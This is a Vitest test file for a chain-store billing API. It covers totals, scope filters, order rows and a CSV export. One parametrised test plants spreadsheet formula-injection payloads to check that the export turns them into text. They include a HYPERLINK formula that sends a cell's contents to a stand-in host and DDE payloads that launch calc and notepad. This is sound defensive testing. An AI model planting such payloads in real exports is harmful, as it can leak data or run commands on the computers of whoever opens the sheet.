// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { isApiError } from '../src/shared/api_client';
import { loggedInContainer, withSimSession } from '../src/test/sim_session';
import { ordersData } from './data/orders';
import { DEMO_PHONES, STORE_IDS } from './seed';

const session = withSimSession(DEMO_PHONES.chain);

const two = (n: number) => String(n).padStart(2, '0');
const today = () => {
  // Shifts the clock by eight hours and reads the UTC parts, which gives the date at UTC+8
  // whatever the machine's time zone. For example, 20:30 UTC on 1 March becomes 04:30 on 2 March.
  const d = new Date(Date.now() + 8 * 3_600_000);
  return `${d.getUTCFullYear()}-${two(d.getUTCMonth() + 1)}-${two(d.getUTCDate())}`;
};
/**
 * The end is worked out once, when the module loads.
 */
const RANGE = { start: '2025-01-01', end: today() };

type Bill = { total_orders: number; total_fee: number; total_pool_fee: number; stores: { id: string; name: string; orders: number; fee: number; ratio: number }[] };

describe('store bill routes', () => {
  it('adds up per store, honours scope and store, and lists rows whose numbers are real orders', async () => {
    const { sim, c } = session();
    const bill = async (q: Record<string, string>) => ((await c.apiClient.get('merchants/me/hq-bill', q)).data as { data: Bill }).data;
    const all = await bill({ ...RANGE, scope: 'all' });
    // The order is part of the check, and stores[0] below relies on chainA coming first. Inactive
    // and pending stores are billed too.
    expect(all.stores.map((s) => s.id)).toEqual([STORE_IDS.chainA, STORE_IDS.chainB, STORE_IDS.chainInactive, STORE_IDS.chainPending]);
    expect(all.total_orders).toBe(all.stores.reduce((n, s) => n + s.orders, 0));
    // Compared within half a cent, because sums of decimal fees are not exact in floating point.
    expect(all.stores.reduce((n, s) => n + s.fee, 0)).toBeCloseTo(all.total_fee, 2);
    expect(all.stores.reduce((n, s) => n + s.ratio, 0)).toBeCloseTo(1, 3);
    expect(all.total_pool_fee).toBeGreaterThan(0);
    // Strictly between zero and the total: the data must hold fees paid from the pool as well as
    // fees that are not, or the scope checks would prove little.
    expect(all.total_pool_fee).toBeLessThan(all.total_fee);

    const pool = await bill({ ...RANGE, scope: 'pool' });
    // stores A and 老街店 pay from the headquarters account
    expect(pool.stores.map((s) => s.id)).toEqual([STORE_IDS.chainA, STORE_IDS.chainInactive]);
    expect(pool.total_fee).toBeCloseTo(all.total_pool_fee, 2);

    const one = await bill({ ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
    // The ratio is a share of the selected stores, not of the whole chain, so a store asked for
    // alone has 1.
    expect(one.stores.map((s) => [s.id, s.ratio])).toEqual([[STORE_IDS.chainB, 1]]);
    // An empty period gives zero totals and no store rows, rather than rows of zeros or a ratio
    // divided by zero.
    const none = await bill({ start: '2025-01-01', end: '2025-01-31', scope: 'all' });
    expect(none).toEqual({ total_orders: 0, total_fee: 0, total_pool_fee: 0, stores: [] });

    const rows = ((await c.apiClient.get('merchants/me/hq-bill/orders', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainA })).data as { data: { items: Record<string, string>[] } }).data.items;
    expect(rows).toHaveLength(all.stores[0]!.orders);
    // Object.keys keeps the order sent, so this fixes the column order too; the export has the
    // same columns after a leading store column.
    expect(Object.keys(rows[0]!)).toEqual(['订单号', '结算时间', '骑手姓名', '扣款方', '配送费', '加价']);
    const numbers = new Set(ordersData(sim.state).orders.filter((o) => o.merchant_id === STORE_IDS.chainA).map((o) => o.order_no));
    for (const r of rows) expect(numbers.has(r.订单号 ?? '')).toBe(true);
    // Surcharges are texts with two decimals. Both a zero and a non-zero one must occur, so that
    // the column is seen to vary.
    expect(rows.some((r) => r.加价 === '0.00') && rows.some((r) => r.加价 !== '0.00')).toBe(true);

    const csv = new TextDecoder('utf-8', { ignoreBOM: true }).decode(await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'pool' }));
    expect(csv.startsWith('\uFEFF门店,订单号,结算时间,骑手姓名,扣款方,配送费,加价\r\n')).toBe(true);
    // One line per pool order plus the header; trimEnd removes the final line break, which would
    // count as an extra line.
    expect(csv.trimEnd().split('\r\n')).toHaveLength(pool.total_orders + 1);
  });

  // Cells of a CSV text: quoted fields with doubled quotes, CRLF between lines.
  const csvRows = (text: string): string[][] => {
    const rows: string[][] = [[]];
    let cell = '';
    let quoted = false;
    const endCell = () => {
      rows[rows.length - 1]!.push(cell);
      cell = '';
    };
    for (let i = 0; i < text.length; i++) {
      const ch = text[i];
      if (quoted && ch === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (ch === '"') quoted = !quoted;
      else if (quoted) cell += ch;
      else if (ch === ',') endCell();
      else if (ch === '\r' && text[i + 1] === '\n') {
        endCell();
        rows.push([]);
        i++;
      } else cell += ch;
    }
    return rows.filter((r) => r.length > 0);
  };

  /** The CSV rows of store B's bill after its name and every order's number and rider are set to `planted`. */
  const storeBExport = async (planted: string): Promise<string[][]> => {
    const { sim, c } = session();
    const store = sim.state.store(STORE_IDS.chainB);
    if (!store) throw new Error('no seeded store');
    store.name = planted;
    for (const o of ordersData(sim.state).orders.filter((x) => x.merchant_id === STORE_IDS.chainB)) {
      o.order_no = planted;
      o.rider_name = planted;
    }
    const bytes = await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
    return csvRows(new TextDecoder('utf-8').decode(bytes));
  };

  it.each([
    ['an equals sign', '=HYPERLINK("http://x.test/?"&A1,"点我")'],
    ['an equals sign alone', '='],
    ['a plus', '+1+cmd|\' /C calc\'!A0'],
    ['a minus', '-2+3'],
    ['a minus before a sum', '-SUM(1,2)'],
    ['an at sign', '@SUM(A1:A9)'],
    ['a tab', '\t=1+1'],
    ['a carriage return', '\r=1+1'],
    ['a line feed after an equals sign', '=1\n+2'],
    ['a quote after the equals sign', '="a"&"b"'],
    ['a DDE call', '=cmd|\' /C notepad\'!A1'],
    ['a comma inside', '=1,2'],
    ['a plus before a phone number', '+8613912340002'],
  ])('a store, order and rider field beginning with %s reaches the sheet as text', async (_n, planted) => {
    const [head, ...lines] = await storeBExport(planted);
    expect(head).toEqual(['门店', '订单号', '结算时间', '骑手姓名', '扣款方', '配送费', '加价']);
    expect(lines.length).toBeGreaterThan(0);
    for (const cells of lines) {
      expect([cells[0], cells[1], cells[3]]).toEqual([`'${planted}`, `'${planted}`, `'${planted}`]);
      // the amounts stay numbers
      expect(cells[5]).toMatch(/^\d+\.\d{2}$/);
    }
  });

  it.each([
    ['a dash inside', '好味-麻辣烫'],
    ['a sum inside', '3+4'],
    ['an at sign inside', 'a@b.c'],
    ['a blank before the equals sign', ' =1'],
  ])('a field with %s is written as it is', async (_n, value) => {
    const [, first] = await storeBExport(value);
    expect([first?.[0], first?.[1], first?.[3]]).toEqual([value, value, value]);
  });

  it.each([
    ['a bad date', { start: '2026-3-1', end: '2026-03-17', scope: 'all' }, 422],
    ['an inverted range', { start: '2026-03-17', end: '2026-03-01', scope: 'all' }, 422],
    ['an unknown scope', { ...RANGE, scope: 'mine' }, 422],
    ['a store outside the chain', { ...RANGE, scope: 'all', store_id: STORE_IDS.single }, 404],
  ])('refuses %s', async (_name, query, status) => {
    const { c } = session();
    // The catch turns a refusal into a value. Should the request succeed, isApiError is false and
    // the comparison with the status fails.
    const e = await c.apiClient.get('merchants/me/hq-bill', query).catch((x: unknown) => x);
    expect(isApiError(e) && e.response?.status).toBe(status);
  });

  it('refuses an account that is not a chain headquarters on all three paths, and a store list without store_id', async () => {
    const { sim, c } = session();
    const single = await loggedInContainer(sim, DEMO_PHONES.single);
    for (const path of ['merchants/me/hq-bill', 'merchants/me/hq-bill/orders', 'merchants/me/hq-bill/export']) {
      // The store asked for is the account's own, so the 404 is about the account not being a
      // chain.
      const e = await single.apiClient.get(path, { ...RANGE, scope: 'all', store_id: STORE_IDS.single }).catch((x: unknown) => x);
      expect(isApiError(e) && e.response?.status).toBe(404);
    }
    // The bill route accepts this same query without a store, so the 422 comes from the missing
    // store_id.
    const e = await c.apiClient.get('merchants/me/hq-bill/orders', { ...RANGE, scope: 'all' }).catch((x: unknown) => x);
    expect(isApiError(e) && e.response?.status).toBe(422);
  });
});
